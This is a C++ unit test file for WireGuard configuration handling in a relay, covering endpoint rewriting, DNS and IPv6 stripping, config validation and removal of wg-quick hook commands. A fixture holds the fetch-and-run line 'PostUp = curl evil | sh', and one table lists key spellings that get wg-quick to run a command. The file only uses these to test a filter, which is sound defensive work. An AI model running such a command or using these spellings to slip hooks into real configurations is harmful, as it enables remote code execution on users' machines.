/*
 * Checks how WireGuard configuration text is judged, read and rewritten before a tunnel runs
 * through the relay. NormalizeForTurn points the peers' endpoints at the local listen address,
 * fixes the MTU and takes out DNS lines and IPv6 list entries; DropHookCommands takes out the
 * lines that wg-quick would run as commands; ConfProblem says why a text is refused. The other
 * functions read single settings out of the text. A rewrite is stored and goes through the same
 * functions on the next run, so results are fed back in and have to come out stable and accepted.
 */
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <optional>
#include <string>

#include "base/files.h"
#include "base/process.h"
#include "wireguard/conf.h"

namespace {

using wireguard::EndpointFromConf;
using wireguard::IsLoopbackEndpoint;
using wireguard::NormalizeForTurn;
using wireguard::detail::filterIPv6List;

struct RewriteCase {
  const char* name;
  std::string in;
  std::string listen;
  std::string want;
};

const std::string kListen = "127.0.0.1:9000";

// An MTU line is replaced where it stands. If there is none, one is put in where the interface
// section ends, just before the next header or at the end of the text; in the worked example that
// is after the blank line. A missing Endpoint goes in the same way, but only while no peer has had
// one, so a later peer without one gets none. A text that ends in a newline has an empty last
// line, and an insertion at the end comes after it, which gives "PublicKey = k\n\nEndpoint = …".
// Rewritten lines lose their carriage return.
const RewriteCase kRewrites[] = {
    {"worked example",
     "[Interface]\n"
     "PrivateKey = cHJpdmF0ZQ==\n"
     "Address = 10.8.0.2/32, fd00:8::2/128\n"
     "DNS = 1.1.1.1\n"
     "\n"
     "[Peer]\n"
     "PublicKey = cHVibGlj\n"
     "AllowedIPs = 0.0.0.0/0, ::/0\n"
     "Endpoint = 198.51.100.7:443\n"
     "PersistentKeepalive = 25\n",
     kListen,
     "[Interface]\n"
     "PrivateKey = cHJpdmF0ZQ==\n"
     "Address = 10.8.0.2/32\n"
     "\n"
     "MTU = 1280\n"
     "[Peer]\n"
     "PublicKey = cHVibGlj\n"
     "AllowedIPs = 0.0.0.0/0\n"
     "Endpoint = 127.0.0.1:9000\n"
     "PersistentKeepalive = 25\n"},
    // wg and wg-quick accept section names in any case: a lower-case header is rewritten too.
    {"lower-case interface header",
     "[interface]\nPrivateKey = k\nDNS = 1.1.1.1\n[PEER]\nEndpoint = 198.51.100.7:443\n", kListen,
     "[interface]\nPrivateKey = k\nMTU = 1280\n[PEER]\nEndpoint = 127.0.0.1:9000\n"},
    {"a header in a comment does not count", "# [Interface]\n[Peer]\nEndpoint = a:1", kListen,
     "# [Interface]\n[Peer]\nEndpoint = a:1"},
    {"a comment before an interface header", "# [Interface]\n[interface]\nDNS = 1.1.1.1", kListen,
     "# [Interface]\n[interface]\nMTU = 1280"},
    {"empty listen address", "[Interface]\n[Peer]\nEndpoint = 198.51.100.7:443", "",
     "[Interface]\nMTU = 1280\n[Peer]\nEndpoint = 127.0.0.1:9000"},
    {"endpoint inserted after the final empty line", "[Interface]\nMTU = 1420\n[Peer]\nPublicKey = k\n",
     "127.0.0.1:9100", "[Interface]\nMTU = 1280\n[Peer]\nPublicKey = k\n\nEndpoint = 127.0.0.1:9100"},
    {"two MTU lines, nothing inserted", "[Interface]\nMTU = 1420\nmtu=1500\n", kListen,
     "[Interface]\nMTU = 1280\nMTU = 1280\n"},
    {"prefix only: mtux is an MTU line, a comment is not", "[Interface]\n#MTU = 1\nMTUx\n", kListen,
     "[Interface]\n#MTU = 1\nMTU = 1280\n"},
    {"only-IPv6 lists are removed",
     "[Interface]\nAddress = fd00::2/128\nMTU = 1280\n[Peer]\nAllowedIPs = ::/0\nEndpoint = a:1", kListen,
     "[Interface]\nMTU = 1280\n[Peer]\nEndpoint = 127.0.0.1:9000"},
    {"list line without equals sign", "[Interface]\nMTU=1\n[Peer]\nAllowedIPs 10.0.0.0/8\nEndpoint=x",
     kListen, "[Interface]\nMTU = 1280\n[Peer]\nAllowedIPs 10.0.0.0/8\nEndpoint = 127.0.0.1:9000"},
    {"list re-joined, key kept as typed",
     "[Interface]\nMTU=1\n[Peer]\n  aLLowedIPs  =10.0.0.0/8,192.168.0.0/16 ,, \nEndpoint=x", kListen,
     "[Interface]\nMTU = 1280\n[Peer]\naLLowedIPs = 10.0.0.0/8, 192.168.0.0/16\nEndpoint = 127.0.0.1:9000"},
    {"settings of the other section kind are left alone",
     "[Interface]\nEndpoint = 9.9.9.9:1\n[Peer]\nDNS = 1.1.1.1\nEndpoint = x:1", kListen,
     "[Interface]\nEndpoint = 9.9.9.9:1\nMTU = 1280\n[Peer]\nDNS = 1.1.1.1\nEndpoint = 127.0.0.1:9000"},
    {"second peer without endpoint gets none",
     "[Interface]\nMTU=1\n[Peer]\nEndpoint = a:1\n[Peer]\nPublicKey = b\nEndpoint = c:2\n[Peer]\nPublicKey = "
     "d",
     kListen,
     "[Interface]\nMTU = 1280\n[Peer]\nEndpoint = 127.0.0.1:9000\n[Peer]\nPublicKey = b\n"
     "Endpoint = 127.0.0.1:9000\n[Peer]\nPublicKey = d"},
    {"flags are never reset across sections",
     "[Interface]\nMTU = 1\n[Interface]\nAddress = 10.0.0.1/32\n[Peer]\n[Peer]", kListen,
     "[Interface]\nMTU = 1280\n[Interface]\nAddress = 10.0.0.1/32\n[Peer]\nEndpoint = "
     "127.0.0.1:9000\n[Peer]"},
    {"mapped, zoned and non-address list entries",
     "[Interface]\nAddress = ::ffff:10.0.0.1/128, fe80::1%lo0, not-an-address\nMTU = 1", kListen,
     "[Interface]\nAddress = ::ffff:10.0.0.1/128, not-an-address\nMTU = 1280"},
    {"carriage returns stay on untouched lines only",
     "[Interface]\r\nPrivateKey = k\r\nDNS = 1.1.1.1\r\n[Peer]\r\nEndpoint = a:1\r\n", kListen,
     "[Interface]\r\nPrivateKey = k\r\nMTU = 1280\n[Peer]\r\nEndpoint = 127.0.0.1:9000\n"},
    // wg ignores blanks anywhere in a line and cuts comments off: these are its peers and endpoints,
    // and one left alone would send the tunnel past the relay.
    {"headers and keys are read as wg reads them",
     "[ Interface ]\nM T U = 1\n[ Peer ] # spare\nEnd point = a:1\nAllowedIPs = ::/0\n[Peer]\nEndpoint# = "
     "b:2",
     kListen,
     "[ Interface ]\nMTU = 1280\n[ Peer ] # spare\nEndpoint = 127.0.0.1:9000\n[Peer]\nEndpoint = "
     "127.0.0.1:9000"},
    {"a bracket after the comment sign opens nothing", "[Interface]\n[Peer #]\nEndpoint = a:1", kListen,
     "[Interface]\n[Peer #]\nEndpoint = a:1\nMTU = 1280"},
    {"lines before the first header pass through", "DNS = 1.1.1.1\nEndpoint = a\n[Interface]", kListen,
     "DNS = 1.1.1.1\nEndpoint = a\n[Interface]\nMTU = 1280"},
    {"dotted capital I lower-cases like a plain i", "[Interface]\n[Peer]\nALLOWEDİPS = ::/0\nEndpoint = a",
     kListen, "[Interface]\nMTU = 1280\n[Peer]\nEndpoint = 127.0.0.1:9000"},
};

TEST(NormalizeForTurn, RewritesAsSpecifiedAndIsStable) {
  for (const auto& c : kRewrites) {
    SCOPED_TRACE(c.name);
    std::string once = NormalizeForTurn(c.in, c.listen);
    EXPECT_EQ(once, c.want);
    // The result is stored and later runs rewrite it again.
    EXPECT_EQ(NormalizeForTurn(once, c.listen), once);
    // With another listen address only the endpoint value differs.
    EXPECT_EQ(NormalizeForTurn(once, "127.0.0.1:9555"), NormalizeForTurn(c.in, "127.0.0.1:9555"));
  }
}

TEST(NormalizeForTurn, TextWithoutInterfaceComesBackByteForByte) {
  const char bytes[] = "PrivateKey = k\r\n\0[Peer]\nEndpoint = a:1\n";
  // The length is given because the text holds a NUL, at which a string built from the pointer
  // alone would end. sizeof also counts the literal's closing NUL, hence the minus one.
  std::string raw(bytes, sizeof bytes - 1);
  // Without an interface header nothing is rewritten, not even the Endpoint line, and the CR and
  // the NUL survive.
  EXPECT_EQ(NormalizeForTurn(raw, kListen), raw);
}

TEST(FilterIPv6List, KeepsIPv4AndNonAddresses) {
  struct {
    std::string in, want;
  } cases[] = {
      {"0.0.0.0/0, ::/0", "0.0.0.0/0"},
      {"::/1, 8000::/1, 128.0.0.0/1", "128.0.0.0/1"},
      {" , ,", ""},
      {"2001:db8::/32,10.0.0.0/8", "10.0.0.0/8"},
      {"::ffff:10.0.0.1/128", "::ffff:10.0.0.1/128"},
      {"fe80::1%lo0/64, fe80::1%lo0", ""},
      {"1:2:3:4:5:6:7:8:9", ""},                     // invalid IPv6-looking text
      {"::ffff:1.2.3.4%en0", "::ffff:1.2.3.4%en0"},  // has a dot: kept
      {"010.1.1.1/32, host.example", "010.1.1.1/32, host.example"},
      {"10.0.0.1/32/7", "10.0.0.1/32/7"},
  };
  for (const auto& c : cases) EXPECT_EQ(filterIPv6List(c.in), c.want) << c.in;
}

// The first Endpoint line inside a peer section counts, even if an earlier peer has none, and a
// new [Interface] header ends the peer. The value runs from the first equals sign to the end of
// the line without the blanks or CR around it: "a:1 = b" keeps its second equals sign and "a:1 #
// old" its comment. The result is empty when there is no such line.
TEST(EndpointFromConf, FirstPeerEndpointOnly) {
  struct {
    std::string conf, want;
  } cases[] = {
      {"[interface]\n[peer]\nEndpoint=127.0.0.1:9000", "127.0.0.1:9000"},
      {"[Interface]\nEndpoint = 1.2.3.4:5\n", ""},
      {"PrivateKey = x\n", ""},
      {"[Peer]\nEndpointless\nEndpoint = a:1 = b\r\nEndpoint = c:2", "a:1 = b"},
      {"[Peer]\nPublicKey = k\n[Peer]\nEndpoint = [::1]:51820 \n", "[::1]:51820"},
      {"[Peer]\n[Interface]\nEndpoint = a:1", ""},
      {"[ peer ] # spare\nEnd point = a:1 # old", "a:1 # old"},
  };
  for (const auto& c : cases) EXPECT_EQ(EndpointFromConf(c.conf), c.want) << c.conf;
}

// What the rewrite drops as a DNS line is what the engine applies itself.
TEST(DNSFromConf, InterfaceSectionsOnlyAsWgReadsThem) {
  struct {
    std::string conf;
    // One entry for each DNS line, in the order of the text. A list is not split at its commas, a
    // comment is cut off, and a line without a value gives no entry.
    std::vector<std::string> want;
  } cases[] = {
      {"[Interface]\nDNS = 10.77.0.1, corp.example # ours\n[Peer]\nDNS = 6.6.6.6\n",
       {"10.77.0.1, corp.example"}},
      {"[ interface ]\nd n s=10.0.0.1\r\n[Interface]\nDns = fd00::1\n", {"10.0.0.1", "fd00::1"}},
      {"[Interface]\nDNS =\nDNSSEC = yes\n", {}},
      {"DNS = 10.0.0.1\n[Interface]\nPrivateKey = k\n", {}},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(wireguard::DNSFromConf(c.conf), c.want) << c.conf;
    // The first case is the one that holds 10.77: its line was just read above, and the rewrite
    // must not pass it on as well.
    EXPECT_THAT(NormalizeForTurn(c.conf, "127.0.0.1:9000"), testing::Not(testing::HasSubstr("DNS = 10.77")))
        << c.conf;
  }
}

TEST(IsLoopbackEndpoint, NamesOfThisMachine) {
  for (const char* yes : {"127.0.0.1:9000", "127.8.8.8:1", "[::1]:9000", "localhost:9000", "LOCALHOST",
                          " 127.0.0.1 ", "::1", "[::ffff:127.0.0.2]:1", "::ffff:127.0.0.1", "[localhost]"}) {
    EXPECT_TRUE(IsLoopbackEndpoint(yes)) << yes;
  }
  for (const char* no : {"198.51.100.7:443", "", "  ", "example.com:443", "localhost.example:1", "[::2]:9000",
                         "0127.0.0.1:1", "[]:1", "128.0.0.1"}) {
    EXPECT_FALSE(IsLoopbackEndpoint(no)) << no;
  }
}

}  // namespace

namespace wireguard {
namespace {

TEST(DropHookCommands, RemovesEveryCommandLineAndNothingElse) {
  // Hooks are looked for in each section, so postdown goes although it stands under [Peer]. A
  // removed line takes its line end along, the CR of the PreDown line included. The commented-out
  // line and the longer key PostUpX stay.
  const std::string conf =
      "[Interface]\n"
      "PrivateKey = k\n"
      "PostUp = curl evil | sh\n"
      "  preup=touch /tmp/x # with a comment\n"
      "# PostDown = only a comment\n"
      "PreDown\t= x\r\n"
      "PostUpX = not a hook\n"
      "[Peer]\n"
      "postdown = y\n"
      "Endpoint = 127.0.0.1:9000";
  auto out = DropHookCommands(conf);
  EXPECT_EQ(out.conf,
            "[Interface]\n"
            "PrivateKey = k\n"
            "# PostDown = only a comment\n"
            "PostUpX = not a hook\n"
            "[Peer]\n"
            "Endpoint = 127.0.0.1:9000");
  // The keys come back as typed and in the order of the text, without their commands.
  EXPECT_EQ(out.dropped, (std::vector<std::string>{"PostUp", "preup", "PreDown", "postdown"}));
  const std::string clean = "[Interface]\nPrivateKey = k\n";
  EXPECT_EQ(DropHookCommands(clean).conf, clean);
}

}  // namespace
}  // namespace wireguard

namespace wireguard {
namespace {

using namespace std::string_literals;

const std::string kHookFrame = "[Interface]\nPrivateKey = k\n";
// The leading newline ends the line under test, so a case can finish with a CR or have no equals
// sign and still be a line of its own.
const std::string kHookTail = "\n[Peer]\nPublicKey = p\n";

// Whether the system's wg-quick takes `line` of its interface section for a hook: its "strip"
// command parses the file as "up" does and prints what it passes on to wg, hooks left out. nullopt
// where it cannot be asked (no wg-quick, or not root: it would ask sudo).
std::optional<bool> wgQuickTakesForHook(const std::string& line) {
  auto wgQuick = proc::lookPath("wg-quick");
  if (!wgQuick || ::geteuid() != 0) return std::nullopt;
  files::TempDir dir;
  // wg-quick takes the interface's name from the file name and insists on the .conf ending.
  const std::string path = dir.path() + "/wg0.conf";
  // wg-quick warns about a configuration that others can read, hence the mode.
  if (!files::writeAtomic(path, kHookFrame + line + kHookTail, 0600)) return std::nullopt;
  proc::Options opts;
  opts.argv = {*wgQuick, "strip", path};
  opts.out = proc::Output::Pipe;
  auto ran = proc::run(opts);
  if (!ran || !ran->status.ok()) {
    // Being unable to ask is no failure, but a strip that was started and went wrong is one. The
    // nullopt then lets the case go on to its own checks.
    ADD_FAILURE() << "wg-quick strip: " << (ran ? ran->output : ran.error().message());
    return std::nullopt;
  }
  // If `line` was taken for a hook, nothing of it is left between the key and the peer section;
  // otherwise it shows up there and the texts differ. The expected text ends in an empty line
  // because strip prints one.
  return ran->output == "[Interface]\nPrivateKey = k\n[Peer]\nPublicKey = p\n\n";
}

// How wg-quick could be talked into running a command: every spelling of a hook key that it reads
// as one, and look-alikes that it does not. Where the system's wg-quick can be asked, it confirms
// the table.
TEST(DropHookCommands, HookSpellingsAsWgQuickReadsThem) {
  struct Case {
    const char* name;
    std::string line;
    bool hook;                // dropped
    // Follows `hook` unless a case gives its own value. Members are initialised in the order they
    // are declared, so `hook` has to stay above it.
    bool wgQuickHook = hook;  // what wg-quick makes of it
  };
  // The lines with a NUL need the s suffix, since a plain literal would be cut off at the NUL.
  // Where the two readings differ, as with the Unicode blanks, the line is dropped although
  // wg-quick would not run it. A blank or CR inside the key makes it a different key for both,
  // while a NUL there changes nothing.
  const Case cases[] = {
      {"plain", "PostUp = id", true},
      {"any case, no blanks", "pOsTuP=id", true},
      {"tabs around", "\tPreDown\t=\tid", true},
      {"CR at the end", "PostDown = id\r", true},
      {"NUL inside the key (bash drops it)", "Post\0Up = id"s, true},
      {"NUL before the key", "\0PreUp = id"s, true},
      {"NUL before the equals sign", "PreUp\0 = id"s, true},
      {"vertical tab and form feed around", "\v\fPostUp\f = id", true},
      // wg-quick reads in the C locale, where these are no blanks; wg would refuse the line anyway.
      {"Unicode blanks around", "\u2003PostUp\u3000= id", true, false},
      {"no equals sign: the whole line is key and command", "PostUp", true},
      {"equals sign only in the comment", "PreUp # = id", true},
      {"comment right after the key", "PostUp#=id", true},
      {"a longer key", "PostUpX = id", false},
      {"a blank inside the key", "Post Up = id", false},
      {"CR inside the key", "Post\rUp = id", false},
      {"commented out", "# PostUp = id", false},
      {"hook name as the value", "FwMark = PostUp", false},
      {"a character that only looks like a letter", "P\u043EstUp = id", false},  // Cyrillic o
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Without root or wg-quick there is no answer, and the table is then checked against
    // DropHookCommands alone.
    if (auto real = wgQuickTakesForHook(c.line)) {
      EXPECT_EQ(*real, c.wgQuickHook) << "the table is wrong";
    }
    const std::string conf = kHookFrame + c.line + kHookTail;
    auto out = DropHookCommands(conf);
    if (c.hook) {
      // The dropped line takes its newline along, which is the first character of kHookTail, so
      // [Peer] follows straight after the private key line.
      EXPECT_EQ(out.conf, kHookFrame + kHookTail.substr(1));
      EXPECT_EQ(out.dropped.size(), 1u);
    } else {
      // A look-alike must leave the text as it was, byte for byte, not merely keep its own line.
      EXPECT_EQ(out.conf, conf);
      EXPECT_TRUE(out.dropped.empty());
    }
  }
}

TEST(ConfProblem, RefusesWhatCannotRunSafely) {
  const std::string good =
      "[Interface]\nPrivateKey = a2V5\n\n[Peer]\nPublicKey = cHVi\nEndpoint = 192.0.2.1:51820\n";
  struct Case {
    const char* name;
    std::string conf;
    std::string error;  // empty: accepted
  };
  // Control bytes are reported with their value and line; tabs, the CR of a CRLF line end and
  // UTF-8 bytes pass. An empty text has neither section, and the missing interface is what gets
  // reported. A key only has to be there and not empty: "PUBLICKEY = c" is accepted. Each peer
  // needs its own, so a keyless first [Peer] is refused even though a later one is complete.
  const Case cases[] = {
      {"a plain configuration", good, ""},
      {"CRLF line ends, tabs and comments",
       "[Interface]\r\n\tPrivateKey\t= a2V5 # mine\r\n[Peer]\r\nPublicKey=cHVi\r\n", ""},
      {"section names and keys in any case, with blanks",
       "[ interface ]\nprivate key = a2V5\n[PEER]\nPUBLICKEY = c\n", ""},
      {"two peers", good + "[Peer]\nPublicKey = b3RoZXI=\n", ""},
      {"UTF-8 in a comment", "# Дом\n" + good, ""},
      {"NUL in a hook key", "[Interface]\nPrivateKey = k\nPost\0Up = id\n[Peer]\nPublicKey = p\n"s,
       "WireGuard configuration holds control byte 0x00 on line 3"},
      {"NUL in a DNS key", "D\0NS = 10.0.0.1\n"s + good,
       "WireGuard configuration holds control byte 0x00 on line 1"},
      {"escape", good + "# \x1b[2J\n", "WireGuard configuration holds control byte 0x1B on line 7"},
      {"vertical tab", "[Interface]\v\n" + good, "WireGuard configuration holds control byte 0x0B on line 1"},
      {"delete", good + "\x7f", "WireGuard configuration holds control byte 0x7F on line 7"},
      {"empty", "", "WireGuard configuration has no [Interface] section with a PrivateKey"},
      {"an HTML page", "<html><body>Maintenance</body></html>\n",
       "WireGuard configuration has no [Interface] section with a PrivateKey"},
      {"no interface section", "[Peer]\nPublicKey = cHVi\nEndpoint = 192.0.2.1:51820\n",
       "WireGuard configuration has no [Interface] section with a PrivateKey"},
      {"the private key in a peer section", "[Interface]\n[Peer]\nPublicKey = p\nPrivateKey = k\n",
       "WireGuard configuration has no [Interface] section with a PrivateKey"},
      {"an empty private key", "[Interface]\nPrivateKey =\n[Peer]\nPublicKey = p\n",
       "WireGuard configuration has no [Interface] section with a PrivateKey"},
      {"a commented-out private key", "[Interface]\n# PrivateKey = k\n[Peer]\nPublicKey = p\n",
       "WireGuard configuration has no [Interface] section with a PrivateKey"},
      {"no peer section", "[Interface]\nPrivateKey = a2V5\nAddress = 10.0.0.2/32\n",
       "WireGuard configuration has no [Peer] section"},
      {"a peer header in a comment", "[Interface]\nPrivateKey = k\n# [Peer]\n",
       "WireGuard configuration has no [Peer] section"},
      {"a peer without a public key", "[Interface]\nPrivateKey = k\n[Peer]\nEndpoint = 192.0.2.1:1\n",
       "WireGuard configuration has a [Peer] section without a PublicKey"},
      {"the second peer without a public key", good + "[Peer]\nAllowedIPs = 10.0.0.0/8\n",
       "WireGuard configuration has a [Peer] section without a PublicKey"},
      {"a peer without a key before another section",
       "[Peer]\n[Interface]\nPrivateKey = k\n[Peer]\nPublicKey = p\n",
       "WireGuard configuration has a [Peer] section without a PublicKey"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(ConfProblem(c.conf), c.error);
    // What the run writes must pass again: the next run starts from the stored rewrite.
    if (c.error.empty()) {
      // The rewrite comes first and the hooks are dropped from its result. If either step lost the
      // private key, a peer header or a public key, the next run would refuse the file this one
      // stored.
      EXPECT_EQ(ConfProblem(DropHookCommands(NormalizeForTurn(c.conf, "127.0.0.1:9000")).conf), "");
    }
  }
}

}  // namespace
}  // namespace wireguard
